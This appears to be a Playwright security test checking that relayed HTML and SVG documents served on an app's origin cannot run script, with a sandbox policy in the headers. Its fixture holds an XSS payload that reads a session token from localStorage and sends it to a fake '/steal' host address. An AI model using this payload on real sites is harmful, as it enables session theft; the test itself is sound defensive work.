/*
 * Serves documents with a script inside from a fake stream host, has the app sign their addresses,
 * and opens the signed address as a page of its own on the app's origin. The script would leave
 * three traces: a changed title, a stored value and a request to the fake host. The test looks for
 * each of them and then for the sandbox policy in the response headers. Both document kinds run
 * through the same steps, in a context of their own.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser } from 'playwright-core';
import { startHostProcess, type HostProcess } from '../support/host-process';
import { FakeWeb } from '../support/fake-web';
import { startFakeProviders, type FakeProviders } from '../support/fake-providers';
import { launchBrowser, openPage } from '../support/browser';
import { FakeCatalogue } from '../support/fake-catalogue';
import { callFromPage } from '../support/page-api';

const web = new FakeWeb();
let fakes: FakeProviders;
let browser: Browser;
let host: HostProcess;

beforeAll(async () => {
  // The catalogue and the providers are set up on the fake web before its environment file is
  // written, and the host starts from that file.
  await new FakeCatalogue().register(web);
  fakes = await startFakeProviders(web);
  host = await startHostProcess({ environmentFile: await web.writeEnvironmentFile() });
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
  await host?.stop();
  await web.close();
});

/** What a hostile stream host would run on the app's origin: mark the page, keep a value, send the session away. */
const payload = (steal: string) =>
  `document.title = 'ran'; localStorage.setItem('relayed-script', 'ran');` +
  ` new Image().src = '${steal}?' + encodeURIComponent(localStorage.getItem('velmora.session'));`;

describe('a relayed document', () => {
  it.each([
    ['an HTML page', '/evil.html', 'text/html; charset=utf-8', (steal: string) => `<!doctype html><title>page</title><script>${payload(steal)}</script>`],
    [
      'an SVG picture',
      '/evil.svg',
      'image/svg+xml',
      (steal: string) => `<svg xmlns="http://www.w3.org/2000/svg"><title>page</title><script>${payload(steal)}</script></svg>`,
    ],
  ])('runs no script on the app origin when %s is opened in a tab', async (_kind, path, contentType, body) => {
    // The address for the stolen value lies on the same fake host, so a request sent by the script
    // would show up in its request list.
    fakes.files.answer(path, { body: body(`${fakes.files.url}/steal`), contentType });
    const { page, context } = await openPage(browser, 1280, 800);
    try {
      await page.goto(host.openUrl);
      await page.getByTestId('shell').waitFor();
      // Signing goes through the page's session, which is why the app is opened first.
      const signed = await callFromPage<{ result: { data: { url: string } } }>(page, 'playback.sign', { url: `${fakes.files.url}${path}` }, true);
      expect(signed.status).toBe(200);

      // The signed address is a path, joined here to the host's origin; that puts the document on
      // the app's origin and not on the stream host's.
      const opened = await page.goto(`${host.origin}${signed.body.result.data.url}`);
      expect(opened?.status()).toBe(200);
      // A script that does not run gives no event to wait for, so a fixed pause gives it time to
      // act before the checks.
      await page.waitForTimeout(500);
      expect(await page.title()).not.toBe('ran');
      expect(fakes.files.requests.some((request) => request.path.startsWith('/steal'))).toBe(false);

      // The stored value is read from an ordinary page of the app, because a sandboxed document
      // without its own origin may not touch localStorage at all.
      await page.goto(host.origin);
      expect(await page.evaluate(() => localStorage.getItem('relayed-script'))).toBeNull();
      expect(opened?.headers()['content-security-policy']).toContain('sandbox');
    } finally {
      // Closed even when an expectation fails, so the failed case leaves no open page behind for
      // the next.
      await context.close();
    }
  });
});
